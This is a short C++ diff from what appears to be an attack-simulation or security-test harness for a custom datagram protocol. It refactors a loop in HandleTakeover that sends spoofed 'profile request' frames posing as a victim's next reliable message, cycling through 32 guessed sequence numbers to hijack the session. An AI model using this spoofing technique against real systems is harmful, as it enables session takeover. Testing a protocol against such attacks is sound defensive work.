@@ -177,13 +177,7 @@ THostileOutcome HandleTakeover(const THostileTarget& t, std::uint64_t scale) {
     // A profile request as the victim's next reliable message on channel 0, for a range of
     // sequence numbers the victim may be at.
     for (std::uint32_t seq = kFirstSequence; seq < kFirstSequence + 32; ++seq) {
-      TDatagramHeader header;
-      header.remote_id = handle;
-      header.type = kTypeData;
-      header.sequence = seq;
-      header.fragment_length = static_cast<std::uint16_t>(profile.size());
-      header.total_length = static_cast<std::uint32_t>(profile.size());
-      attacker.SendFrame(t.home, header, profile, true);
+      attacker.SendFrameAt(t.home, handle, seq, profile, true);
       ++sent;
     }
   }
